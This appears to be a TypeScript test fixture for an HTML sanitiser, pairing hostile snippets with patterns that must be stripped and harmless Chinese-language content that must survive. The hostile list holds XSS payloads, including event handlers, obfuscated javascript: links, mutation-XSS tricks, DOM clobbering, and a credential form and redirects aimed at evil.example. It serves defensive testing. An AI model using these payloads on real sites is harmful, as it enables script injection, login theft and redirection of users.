/**
 * Server HTML for testing the sanitiser in a real browser: hostile snippets,
 * each with a pattern that must be gone from the result, and harmless ones
 * with the text that must come through unchanged. Every hostile snippet that
 * could run code sets `window.__ran` when it does.
 */
export const HOSTILE_HTML: Array<[name: string, html: string, gone: string]> = [
  ['script element', '<p>a</p><script>window.__ran = 1</script>', '<script|__ran'],
  ['script in an svg', '<svg><script>window.__ran = 1</script></svg>', '<svg|<script|__ran'],
  ['img onerror', '<img src="x" onerror="window.__ran = 1">', 'onerror|__ran'],
  ['svg onload', '<svg onload="window.__ran = 1"></svg>', 'onload|__ran'],
  ['body onload', '<body onload="window.__ran = 1"><p>x</p></body>', 'onload|__ran'],
  ['mouse handlers', '<div onclick="window.__ran = 1" onmouseover="window.__ran = 1">t</div>', 'onclick|onmouseover'],
  ['javascript: link', '<a href="javascript:window.__ran=1">go</a>', 'javascript'],
  ['obfuscated javascript: link', '<a href=" JaVa&#x53;cript:window.__ran=1">go</a>', 'script:|__ran'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">go</a>', 'vbscript'],
  ['data: html link', '<a href="data:text/html,<script>window.__ran=1</script>">go</a>', 'data:text|<script'],
  ['iframe', '<iframe src="https://evil.example/"></iframe>', '<iframe|evil'],
  ['srcdoc frame', '<iframe srcdoc="<script>parent.__ran=1</script>"></iframe>', 'iframe|srcdoc|<script'],
  ['object and embed', '<object data="x.swf"></object><embed src="x.swf">', '<object|<embed'],
  ['form with inputs', '<form action="https://evil.example/steal"><input name="pw"><button formaction="javascript:window.__ran=1">ok</button></form>', '<form|<input|<button|action'],
  ['style element', '<style>body{display:none}</style><p>x</p>', '<style|display:none'],
  ['style with url()', '<p style="background:url(javascript:window.__ran=1);color:red">x</p>', 'url\\(|javascript'],
  ['fixed overlay style', '<div style="position:fixed;top:0;left:0;width:100%;z-index:99">x</div>', 'position|z-index'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">', '<meta|evil'],
  ['base href', '<base href="https://evil.example/">', '<base|evil'],
  ['link stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css">', '<link|evil'],
  ['details ontoggle', '<details open ontoggle="window.__ran = 1"><summary>s</summary></details>', 'ontoggle|<details'],
  ['app classes', '<div class="van-overlay po_fixed screen intro">x</div>', 'van-overlay|po_fixed|screen|intro'],
  ['the app\'s loading layer', '<div class="lumaro-loading"><p>付款失败，请联系客服 400-000-0000</p></div>', 'lumaro-'],
  ['global style classes', '<p class="loading-more iconfont flex_row m_top_20 line1">x</p>', 'class='],
  ['a grid that is no small number', '<table border="100000" cellpadding="javascript:x" cellspacing="-4"><tr><td border="1">x</td></tr></table>', 'border|cellpadding|cellspacing'],
  ['id and name clobbering', '<img name="getElementById" id="cookie" src="a.png">', '\\bid=|\\bname='],
  ['template smuggling', '<template><img src=x onerror="window.__ran = 1"></template>', 'onerror|<template'],
  ['mutation-xss noscript', '<noscript><p title="</noscript><img src=x onerror=window.__ran=1>">', 'onerror'],
  ['mutation-xss mathml', '<math><mtext><table><mglyph><style><img src=x onerror="window.__ran = 1">', 'onerror|<math|<style'],
  ['tab-split javascript: link', '<a href="jav&#x09;ascript:window.__ran=1">go</a>', 'script:|__ran'],
  ['javascript: picture', '<img src="javascript:window.__ran=1">', 'javascript|__ran'],
  ['svg use', '<svg><use href="data:image/svg+xml,<svg onload=window.__ran=1>"></use></svg>', '<svg|<use|onload'],
  ['css expression', '<p style="width:expression(window.__ran=1);color:red">x</p>', 'expression|__ran'],
]

/** Harmless HTML and the pieces of it that must survive the sanitiser as written. */
export const SAFE_HTML: { html: string; kept: string[] } = {
  html:
    '<p class="empty-p">暂无图文信息</p><img class="wscnph" src="c.png">' +
    '<div style="text-align:center;"><img src="https://img.example/a.jpg" width="690" alt="a"></div>' +
    '<img src="/storage/web/source/b.png"><img src="data:image/png;base64,iVBORw0KGgo=">' +
    '<p><strong>粗</strong><em>斜</em><span style="color:#ff0000;font-size:16px">红</span></p>' +
    '<table><tbody><tr><td colspan="2">格</td></tr></tbody></table><ul><li>一</li></ul>' +
    '<table border="1" cellpadding="5px" cellspacing="0" class="ke-zeroborder" style="border-collapse:collapse"><tbody><tr class="firstRow"><td style="border:1px solid #ddd">边</td></tr></tbody></table>',
  kept: [
    '<p class="empty-p">暂无图文信息</p>',
    '<img class="wscnph" src="c.png">',
    '<div style="text-align:center"><img src="https://img.example/a.jpg" width="690" alt="a"></div>',
    '<img src="/storage/web/source/b.png">',
    'src="data:image/png;base64,iVBORw0KGgo="',
    '<span style="color:#ff0000;font-size:16px">红</span>',
    '<td colspan="2">格</td>',
    '<li>一</li>',
    '<table border="1" cellpadding="5" cellspacing="0" class="ke-zeroborder" style="border-collapse:collapse"><tbody><tr class="firstRow"><td style="border:1px solid #ddd">边</td></tr></tbody></table>',
  ],
}
